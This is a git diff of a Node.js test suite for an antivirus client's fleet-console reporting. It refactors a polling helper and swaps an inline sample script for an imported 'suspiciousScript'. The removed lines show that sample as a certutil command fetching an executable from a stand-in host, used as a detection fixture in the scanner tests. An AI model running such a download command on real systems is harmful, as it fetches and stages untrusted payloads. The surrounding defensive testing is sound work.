@@ -4,7 +4,8 @@ import { basename, join } from "node:path";
 import test from "node:test";
 import { setTimeout as wait } from "node:timers/promises";
 import { CloudService } from "../cloud/service.mjs";
-import { logOf, putFile } from "../files.mjs";
+import { logOf, putFile, suspiciousScript } from "../files.mjs";
+import { until } from "../until.mjs";
 import { Driver, privateHome } from "./driver.mjs";
 import { PrivateKeyring } from "./keyring.mjs";
 
@@ -33,20 +34,10 @@ class Member {
     return this.driver.result(command, args);
   }
 
-  async until(what, holds) {
-    const end = Date.now() + 60_000;
-    for (;;) {
-      const found = await holds();
-      if (found) return found;
-      assert.ok(Date.now() < end, `waited for ${what}`);
-      await wait(20);
-    }
-  }
-
   async report() {
     const { length } = this.seen.reports;
     await this.call("fleet_report_now");
-    await this.until("a report", () => this.seen.reports.length > length);
+    await until("there is a report", () => this.seen.reports.length > length);
     return this.seen.reports.at(-1);
   }
 
@@ -55,7 +46,7 @@ class Member {
     const { id } = this.cloud.order(order);
     await this.call("fleet_report_now");
     const result = () => this.seen.results.find((each) => each.id === id);
-    const { ok, detail } = await this.until(`the answer to ${JSON.stringify(order)}`, result);
+    const { ok, detail } = await until(`${JSON.stringify(order)} is answered`, result);
     return [ok, detail];
   }
 
@@ -70,7 +61,7 @@ class Member {
 
 test("each order of the company's console gets its true answer", async (t) => {
   const member = await Member.join(t);
-  await member.until("the first report", () => member.seen.reports.length > 0);
+  await until("there is the first report", () => member.seen.reports.length > 0);
   assert.deepEqual(await member.order({ kind: "scan", scan_type: "quick" }), [
     true,
     "Quick Scan started on the laptop.",
@@ -80,15 +71,14 @@ test("each order of the company's console gets its true answer", async (t) => {
     "Only a Quick Scan or a Full Scan can be asked for.",
   ]);
 
-  const suspicious = "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n";
   // To the console both are one file.
-  const one = member.file("Downloads/Tool.bat", suspicious);
-  const other = member.file("Downloads/tool.bat", suspicious);
-  const theirs = member.file("Downloads/theirs.bat", suspicious);
+  const one = member.file("Downloads/Tool.bat", suspiciousScript);
+  const other = member.file("Downloads/tool.bat", suspiciousScript);
+  const theirs = member.file("Downloads/theirs.bat", suspiciousScript);
   const scanned = async () => (await member.call("get_scan_progress")).status !== "scanning";
-  await member.until("the ordered scan", scanned);
+  await until("the ordered scan has ended", scanned);
   await member.call("start_scan", { scanType: "quick" });
-  await member.until("a scan", scanned);
+  await until("a scan has ended", scanned);
   const { threats } = await member.report();
   assert.deepEqual(threats.map(({ path }) => path).sort(), [one, other, theirs].sort());
   const [ref, same] = threats.filter(({ path }) => path !== theirs).map((threat) => threat.ref);
@@ -132,24 +122,23 @@ test("each order of the company's console gets its true answer", async (t) => {
 
 test("the console hears of every threat since joining, and of none before", async (t) => {
   const member = await Member.join(t);
-  const suspicious = "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n";
   const scan = async () => {
     await member.call("start_scan", { scanType: "quick" });
-    await member.until("a scan", async () => (await member.call("get_scan_progress")).status !== "scanning");
+    await until("a scan has ended", async () => (await member.call("get_scan_progress")).status !== "scanning");
   };
   const told = ({ threats }) => threats.map(({ path, action }) => `${basename(path)} ${action}`);
 
   // It looks at the same files, and may be done with them only after joining.
   await member.call("toggle_real_time_protection", { enabled: false });
   await member.call("fleet_leave");
-  const before = member.file("Downloads/before.bat", suspicious);
+  const before = member.file("Downloads/before.bat", suspiciousScript);
   await scan();
   await member.call("fleet_enroll", { enrollmentKey: "harbour" });
   member.seen = member.cloud.computers[1];
   assert.deepEqual(told(await member.report()), []);
   rmSync(before); // found again, it would be a new threat
 
-  member.file("Downloads/after.bat", suspicious);
+  member.file("Downloads/after.bat", suspiciousScript);
   await scan();
   const found = await member.report();
   assert.deepEqual(told(found), ["after.bat reported"]);
@@ -162,7 +151,7 @@ test("the console hears of every threat since joining, and of none before", asyn
   assert.deepEqual(told(settled), ["after.bat quarantined"]);
   assert.deepEqual(settled.file_states, [{ ref: found.threats[0].ref, state: "quarantined" }]);
 
-  for (let i = 0; i < 60; i++) member.file(`Downloads/${i}.bat`, suspicious);
+  for (let i = 0; i < 60; i++) member.file(`Downloads/${i}.bat`, suspiciousScript);
   await scan();
   const sent = [await member.report(), await member.report()].map(told);
   assert.deepEqual([sent[0].length, new Set([...sent[0], ...sent[1].slice(0, 10)]).size], [50, 60]);
@@ -183,7 +172,7 @@ test("however the program dies, no order is carried out twice and none stays una
   }
   const answers = () => new Set(member.seen.results.map(({ id }) => id));
   await member.call("fleet_report_now");
-  await member.until("all answers", () => ordered.every((id) => answers().has(id)));
+  await until("all is answered", () => ordered.every((id) => answers().has(id)));
   const begun = [...member.log().matchAll(/console action (\S+) /g)].map(([, id]) => id);
   assert.equal(new Set(begun).size, begun.length);
   for (const id of ordered) {
@@ -196,7 +185,7 @@ test("however the program dies, no order is carried out twice and none stays una
 
 test("whatever is wrong with the console, the page says why, and the next good answer settles all", async (t) => {
   const member = await Member.join(t);
-  await member.until("the first report", () => member.seen.reports.length > 0);
+  await until("there is the first report", () => member.seen.reports.length > 0);
   const busy = "Quelvane's server did not answer as expected. Try again in a few minutes.";
   for (const [trouble, why] of [
     ["down", "Could not reach Quelvane. Check your internet connection and try again."],
@@ -207,15 +196,15 @@ test("whatever is wrong with the console, the page says why, and the next good a
     member.cloud.trouble = trouble;
     await member.call("fleet_report_now");
     const failed = async () => (await member.call("fleet_status")).last_error?.startsWith(`Last report failed: ${why}`);
-    await member.until(`${trouble} on the page`, failed);
+    await until(`the page tells of a console that is ${trouble}`, failed);
     member.cloud.trouble = undefined;
     await member.report();
-    await member.until("a settled report", async () => (await member.call("fleet_status")).last_error === null);
+    await until("a report has settled it", async () => (await member.call("fleet_status")).last_error === null);
   }
   member.cloud.trouble = "silent";
   const asked = member.cloud.askedFor("/api/v1/desktop/fleet/report").length;
   await member.call("fleet_report_now");
-  await member.until("a question", () => member.cloud.askedFor("/api/v1/desktop/fleet/report").length > asked);
+  await until("the console is asked", () => member.cloud.askedFor("/api/v1/desktop/fleet/report").length > asked);
   const quitting = Date.now();
   assert.equal(await member.driver.end(), 0);
   assert.ok(Date.now() - quitting < 5000);
